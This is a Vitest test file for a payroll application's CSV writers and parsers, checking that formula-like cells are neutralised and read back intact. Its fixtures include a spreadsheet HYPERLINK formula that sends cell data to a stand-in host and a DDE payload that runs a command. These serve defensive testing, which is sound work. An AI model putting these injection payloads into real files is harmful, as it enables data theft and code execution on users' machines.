import { describe, expect, it } from "vitest";
import { buildEmployeesCSV, buildEmployeesExportCSV, importEmployeesCSV } from "../employees/employee-csv.logic";
import { buildMonthTemplateCSV, importMonthCSV } from "../payroll/monthfile.logic";
import { buildAuditCSV } from "./audit.logic";
import {
  csvCellText,
  csvJoinRows,
  csvLiteral,
  csvQuote,
  formulaSafe,
  readCsvFileLines,
  readCsvLines,
  splitCsvLine,
  writeCsv,
} from "./csv.logic";
import { csvNum } from "./numbers.logic";
import { OT_26 } from "./test-fixtures";
import type { Employee } from "./types";

const ATTACK = '=HYPERLINK("http://evil.example/?d="&C2,"Open")';
// The same without double quotes, for round trips through the importers' quote rule.
const DDE = "=cmd|' /C calc'!A0";

describe("formula-safe text cells", () => {
  it.each<[string, string]>([
    [ATTACK, `'${ATTACK}`],
    ["=1+1", "'=1+1"],
    ["+251911000000", "'+251911000000"],
    ["-500.5", "'-500.5"],
    ["@SUM(A1)", "'@SUM(A1)"],
    ["\t=cmd", "'\t=cmd"],
    ["\r=cmd", "'\r=cmd"],
    // An apostrophe already in front of a formula character gets one more, so reading it back keeps it.
    ["'=x", "''=x"],
    ["''-1", "'''-1"],
    // Everything else is left as it is.
    ["Abebe Kebede", "Abebe Kebede"],
    ["'quoted'", "'quoted'"],
    ["a=b", "a=b"],
    [" =x", " =x"],
    ["500", "500"],
    ["", ""],
  ])("%j is written %j and read back unchanged", (text, written) => {
    expect(formulaSafe(text)).toBe(written);
    expect(csvCellText(written)).toBe(text);
  });

  it.each<[string, string]>([
    ["'abc", "'abc"],
    ["'", "'"],
    ["'500", "'500"],
    ["x'=y", "x'=y"],
  ])("a read cell %j that the writer did not protect stays %j", (cell, text) => {
    expect(csvCellText(cell)).toBe(text);
  });
});

describe("writeCsv", () => {
  const rows = [
    [csvLiteral("name"), csvLiteral("net")],
    ["=cmd", csvLiteral("-500.5")],
    ['Abebe "Abe", K', csvLiteral("1234")],
    [null, csvLiteral("0")],
  ];

  it.each<[string, Parameters<typeof writeCsv>[1], string]>([
    [
      "text quoted, numbers plain",
      { quoteText: true, quoteLiterals: false, finalNewline: true },
      `name,net\n"'=cmd",-500.5\n"Abebe ""Abe"", K",1234\n"",0\n`,
    ],
    [
      "every cell quoted",
      { quoteText: true, quoteLiterals: true, finalNewline: false },
      `"name","net"\n"'=cmd","-500.5"\n"Abebe ""Abe"", K","1234"\n"","0"`,
    ],
    [
      "nothing quoted",
      { quoteText: false, quoteLiterals: false, finalNewline: true },
      `name,net\n'=cmd,-500.5\nAbebe "Abe", K,1234\n,0\n`,
    ],
    [
      "quoted only where a cell needs it",
      { quoteText: false, quoteLiterals: false, finalNewline: true, quoteWhenNeeded: true },
      `name,net\n'=cmd,-500.5\n"Abebe ""Abe"", K",1234\n,0\n`,
    ],
  ])("%s: literals are never changed, text is made formula-safe", (_what, rules, expected) => {
    expect(writeCsv(rows, rules)).toBe(expected);
  });

  it("a line break inside a cell keeps it one cell when quoted where needed", () => {
    const rules = { quoteText: false, quoteLiterals: false, finalNewline: true, quoteWhenNeeded: true };
    expect(writeCsv([["Addis\nAbaba", "plain"]], rules)).toBe(`"Addis\nAbaba",plain\n`);
  });

  it("reads its own file back to the same texts", () => {
    const texts = [DDE, "-12", "+x", "@y", "'=z", "plain, with comma"];
    const file = writeCsv([texts], { quoteText: true, quoteLiterals: false, finalNewline: false });
    expect(readCsvFileLines(file).map((l) => l.cells)).toEqual([texts]);
  });
});

describe("the program's files carry no live formula", () => {
  const emps: Employee[] = [
    {
      id: "E1",
      code: "=1+2",
      name: DDE,
      position: "+Clerk",
      dept: "@Ops",
      basic: -500.5,
      allowance: 0,
      nontaxAllowance: 0,
      bank: "-CBE",
      tin: "0011223344",
      pensionId: "",
      hireDate: "2024-01-15",
      active: true,
    },
  ];

  it.each([
    ["employees.csv", buildEmployeesCSV],
    ["employees_export.csv", buildEmployeesExportCSV],
  ])("%s: text cells protected, the negative amount unchanged, and an import gives the same texts", (_f, build) => {
    const text = build(emps);
    const cells = readCsvRowsRaw(text)[1];
    for (const i of [0, 1, 2, 3, 7]) expect(cells[i].startsWith("'")).toBe(true);
    expect(cells[4]).toBe("-500.5");
    const r = importEmployeesCSV(emps, text, 0);
    if (!r.ok) throw new Error(r.message);
    expect(r.updated).toBe(1);
    expect(r.emps[0]).toMatchObject({
      code: "=1+2",
      name: DDE,
      position: "+Clerk",
      dept: "@Ops",
      bank: "-CBE",
      basic: -500.5,
    });
  });

  it("the month template: code and name protected, numbers unchanged, the import finds the employee", () => {
    const ot = OT_26;
    const rows = {
      E1: {
        daysWorked: 20,
        otDay: 0,
        otNight: 0,
        otRest: 0,
        otHoliday: 0,
        commission: -5,
        otherDeduction: 0,
        customAllow: {},
        customDed: {},
      },
    };
    const text = buildMonthTemplateCSV(emps, rows, [], [], ot);
    expect(text.split("\n")[1]).toBe(`"'=1+2","'${DDE}",20,0,0,0,0,-5,0`);
    const r = importMonthCSV(text, undefined, emps, [], [], ot);
    expect(r.ok && r.count).toBe(1);
    expect(r.ok && r.rows.E1.commission).toBe(-5);
  });

  it("the audit trail file", () => {
    const text = buildAuditCSV([{ at: "2026-01-01T00:00:00.000Z", action: "-Delete", detail: ATTACK }]);
    expect(text.split("\n")[1]).toBe(`"2026-01-01T00:00:00.000Z","'-Delete","'${ATTACK.replace(/"/g, '""')}"`);
  });
});

/** Cells as they stand in the file, apostrophes included. */
function readCsvRowsRaw(text: string): string[][] {
  return text
    .split("\n")
    .filter((l) => l !== "")
    .map((l) => {
      const cells: string[] = [];
      let cell = "";
      let quoted = false;
      for (let i = 0; i < l.length; i++) {
        const ch = l[i];
        if (ch === '"' && quoted && l[i + 1] === '"') {
          cell += '"';
          i++;
        } else if (ch === '"') quoted = !quoted;
        else if (ch === "," && !quoted) {
          cells.push(cell);
          cell = "";
        } else cell += ch;
      }
      cells.push(cell);
      return cells;
    });
}

describe("splitCsvLine", () => {
  it.each<[string, string[]]>([
    ["a,b,c", ["a", "b", "c"]],
    ["a,b,", ["a", "b", ""]],
    ["", [""]],
    [",", ["", ""]],
    [" a , b ", [" a ", " b "]],
    ['"Abebe, Kebede",100', ["Abebe, Kebede", "100"]],
    ['ab"c,d"e', ["abc,de"]],
    ['"say ""hi""",x', ['say "hi"', "x"]],
    ['"Abebe ""Abe"" K",9000', ['Abebe "Abe" K', "9000"]],
    ['"""",x', ['"', "x"]],
    ['"a"",b",c', ['a",b', "c"]],
    ['"",x', ["", "x"]],
    ['x"",y', ["x", "y"]],
  ])("splitCsvLine(%j)", (line, expected) => {
    expect(splitCsvLine(line).cells).toEqual(expected);
  });

  it.each<[string, boolean]>([
    ['"a",b', true],
    ['"Officer,9000', false],
    ['"a""",b', true],
    ['"a"",b', false],
    ["plain", true],
  ])("splitCsvLine(%j) closes its quotes: %s", (line, closed) => {
    expect(splitCsvLine(line).closed).toBe(closed);
  });

  it("reads back what the quoting rule writes", () => {
    const texts = ['Abebe "Abe" K', 'a,"b"', '"', 'x""y', "plain"];
    expect(splitCsvLine(texts.map(csvQuote).join(",")).cells).toEqual(texts);
  });
});

describe("CSV read and write", () => {
  it.each<[string, string, string[][]]>([
    [
      "plain",
      "h1,h2\na,b",
      [
        ["h1", "h2"],
        ["a", "b"],
      ],
    ],
    [
      "byte-order mark",
      "\uFEFFh1,h2\na,b\n",
      [
        ["h1", "h2"],
        ["a", "b"],
      ],
    ],
    [
      "CRLF",
      "h1,h2\r\na,b\r\nc,d\r\n",
      [
        ["h1", "h2"],
        ["a", "b"],
        ["c", "d"],
      ],
    ],
    ["blank lines", "h1\n\n   \r\n\t\na\n\n", [["h1"], ["a"]]],
    ["cells keep their blanks", "h1, h2 \n", [["h1", " h2 "]]],
    ["empty file", "\uFEFF\r\n", []],
  ])("readCsvLines: %s", (_name, text, expected) => {
    expect(readCsvLines(text).map((l) => l.cells)).toEqual(expected);
  });

  it.each<[unknown, string]>([
    ["abc", '"abc"'],
    ['say "hi"', '"say ""hi"""'],
    ["a,b", '"a,b"'],
    ["", '""'],
    [null, '""'],
    [undefined, '""'],
    [12.5, '"12.5"'],
  ])("csvQuote(%j) is %s", (input, expected) => {
    expect(csvQuote(input)).toBe(expected);
  });

  it("joins rows with single line feeds, with or without a final one", () => {
    const rows = [
      ["Name", "Net"],
      [csvQuote("Abebe, K."), csvNum(1234.5)],
    ];
    expect(csvJoinRows(rows, false)).toBe('Name,Net\n"Abebe, K.",1234.5');
    expect(csvJoinRows(rows, true)).toBe('Name,Net\n"Abebe, K.",1234.5\n');
    expect(readCsvLines(csvJoinRows(rows, true)).map((l) => l.cells)).toEqual([
      ["Name", "Net"],
      ["Abebe, K.", "1234.5"],
    ]);
  });
});
